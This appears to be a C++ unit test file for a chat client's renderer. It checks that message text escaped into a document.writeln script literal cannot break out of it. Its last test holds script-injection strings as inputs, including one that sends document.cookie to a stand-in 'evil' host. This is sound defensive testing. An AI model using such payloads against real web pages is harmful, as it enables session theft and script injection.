/*
 * Checks decodeWritelnStatement, which accepts exactly one statement of the form
 * document.writeln('...'); and returns the literal's decoded text, or std::nullopt for anything
 * else. statementFor wraps a fragment escaped by EscapeForRavude, so a round trip must return the
 * fragment with CR and LF removed. Table cases pin the escape rules, which read like single-quoted
 * script strings, and the refusals. The last tests run statements from roomViewStatement and
 * privateViewStatement through the decoder to show that any message text stays inside one literal.
 */
#include "display/Renderer.h"
#include "display/WritelnStatement.h"
#include "support/QtPrinters.h"

#include <gtest/gtest.h>

using namespace quibra::display;

namespace {

QString statementFor(const QString& fragment)
{
    // Any quote or backslash the escaper let through would end the literal early, and the decode
    // would then fail or differ from the fragment.
    return QStringLiteral("document.writeln('") + EscapeForRavude(fragment) + QStringLiteral("');");
}

TEST(WritelnStatement, EveryLatin1CharacterSurvivesTheEscaper)
{
    // CR and LF are removed by the escaper itself; everything else comes back.
    for (int code = 0; code < 256; ++code) {
        SCOPED_TRACE(code);
        // The 'a' and 'b' around each code show whether an escape swallows or adds a neighbouring
        // character; codes 0 to 255 include NUL, the quote, the backslash and the C1 controls.
        const QString fragment = QStringLiteral("a") + QChar(code) + QStringLiteral("b");
        QString expected = fragment;
        expected.remove(u'\r').remove(u'\n');
        EXPECT_EQ(decodeWritelnStatement(statementFor(fragment)), expected);
    }
    // All 256 codes in one literal check that adjacent escapes do not run into each other.
    QString all;
    for (int code = 0; code < 256; ++code)
        all += QChar(code);
    QString expected = all;
    expected.remove(u'\r').remove(u'\n');
    EXPECT_EQ(decodeWritelnStatement(statementFor(all)), expected);
}

struct Decoded {
    const char* name;
    QString statement;
    QString fragment;
};

TEST(WritelnStatement, ReadsEscapesAsTheScriptLanguageDoes)
{
    const Decoded cases[] = {
        {"empty literal", "document.writeln('');", ""},
        {"plain", "document.writeln('<b>hola</b>');", "<b>hola</b>"},
        {"escaped set", R"(document.writeln('\\ \{ \} \; \' \" \( \) \] \[ \#');)", R"(\ { } ; ' " ( ) ] [ #)"},
        {"control escapes", R"(document.writeln('\n\r\t\b\f\v');)", "\n\r\t\b\f\v"},
        {"nul", R"(document.writeln('a\0b');)", QStringLiteral("a") + QChar(0) + QStringLiteral("b")},
        {"hex", R"(document.writeln('\x41\x7e\xE9');)", QStringLiteral("A~\u00e9")},
        {"unicode", R"(document.writeln('\u00f1\u20AC');)", QStringLiteral("\u00f1\u20ac")},
        {"code point", R"(document.writeln('\u{1F600}\u{41}');)", QStringLiteral("\U0001F600A")},
        {"other letters stand for themselves", R"(document.writeln('\q\a\%\8');)", "qa%8"},
        {"line continuation", "document.writeln('a\\\nb\\\r\nc');", "abc"},
        {"double quote needs no escape", R"(document.writeln('say "hi"');)", R"(say "hi")"},
        {"blanks after the statement", "document.writeln('x');  \t\r\n", "x"},
        {"semicolon and parenthesis inside", R"(document.writeln('a\'); b(\'c');)", "a'); b('c"},
    };
    for (const Decoded& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(decodeWritelnStatement(c.statement), c.fragment);
    }
}

struct Refused {
    const char* name;
    QString statement;
};

TEST(WritelnStatement, RefusesAnythingButOneWriteln)
{
    const Refused cases[] = {
        {"empty", ""},
        {"other function", "alert(1)"},
        {"write without ln", "document.write('x');"},
        {"second statement", "document.writeln('a');alert(1)"},
        {"second statement after blank", "document.writeln('a'); alert(1);"},
        {"empty second statement", "document.writeln('a');;"},
        {"comment after", "document.writeln('a');//x"},
        {"no semicolon", "document.writeln('a')"},
        {"leading blank", " document.writeln('a');"},
        {"other case", "DOCUMENT.WRITELN('a');"},
        {"double-quoted literal", "document.writeln(\"a\");"},
        {"concatenation", "document.writeln('a' + b);"},
        {"two arguments", "document.writeln('a', 'b');"},
        {"unterminated", "document.writeln('abc"},
        {"escaped closing quote", R"(document.writeln('a\');)"},
        {"backslash at the end", "document.writeln('a\\"},
        {"raw line feed in literal", "document.writeln('a\nb');"},
        {"raw carriage return in literal", "document.writeln('a\rb');"},
        {"short hex", R"(document.writeln('\x4');)"},
        {"bad hex", R"(document.writeln('\xZZ');)"},
        {"short unicode", R"(document.writeln('\u12');)"},
        {"code point too big", R"(document.writeln('\u{110000}');)"},
        {"empty code point", R"(document.writeln('\u{}');)"},
        {"unclosed code point", R"(document.writeln('\u{41');)"},
        {"separator after", QStringLiteral("document.writeln('a');\u2028alert(1)")},
    };
    for (const Refused& c : cases) {
        SCOPED_TRACE(c.name);
        // A refusal is std::nullopt, which keeps it apart from the empty literal, which decodes to
        // "".
        EXPECT_EQ(decodeWritelnStatement(c.statement), std::nullopt);
    }
}

TEST(WritelnStatement, AMessageThatClosesTheStringStaysOneLiteral)
{
    // Each text tries to close the literal and add statements of its own, or to end it on a bare
    // backslash.
    const QString attacks[] = {
        QStringLiteral("x');alert(1);document.writeln('y"),
        QStringLiteral("x\\');alert(1);//"),
        QStringLiteral("x\\"),
        QStringLiteral("</table>');location='http://evil/'+document.cookie;('"),
    };
    RenderSettings settings;
    for (const QString& text : attacks) {
        SCOPED_TRACE(text.toStdString());
        EXPECT_EQ(decodeWritelnStatement(statementFor(text)), text);

        // The renderer wraps the message in its own markup; because the decoded fragment still
        // opens with the table tag and ends with "</table>" (or "<br>" for the private view), the
        // message stayed inside the literal.
        const auto room = decodeWritelnStatement(roomViewStatement(text, settings, ViewKind::Main));
        ASSERT_TRUE(room.has_value());
        EXPECT_TRUE(room->startsWith(QStringLiteral("<table border=0 ")));
        EXPECT_TRUE(room->endsWith(QStringLiteral("</table>")));

        const auto priv = decodeWritelnStatement(privateViewStatement(text, settings));
        ASSERT_TRUE(priv.has_value());
        EXPECT_TRUE(priv->endsWith(QStringLiteral("<br>")));
    }
}

TEST(WritelnStatement, DecodesTheRenderersWorkedExample)
{
    const QString statement = QStringLiteral(
        R"(document.writeln('<table border=0 cellpadding=0 cellspacing=0 width=100%><font size=4 fase=arial><b> ana :</B>  hola <font color=\'red\' size=4 \' STYLE=\'background: black\'>mundo</font></table>');)");
    // Only \' is unescaped to a plain quote; the markup is passed through unchanged, since the
    // decoder does not look at the HTML.
    EXPECT_EQ(decodeWritelnStatement(statement),
              QStringLiteral("<table border=0 cellpadding=0 cellspacing=0 width=100%><font size=4 fase=arial><b> ana "
                             ":</B>  hola <font color='red' size=4 ' STYLE='background: black'>mundo</font></table>"));
}

}  // namespace
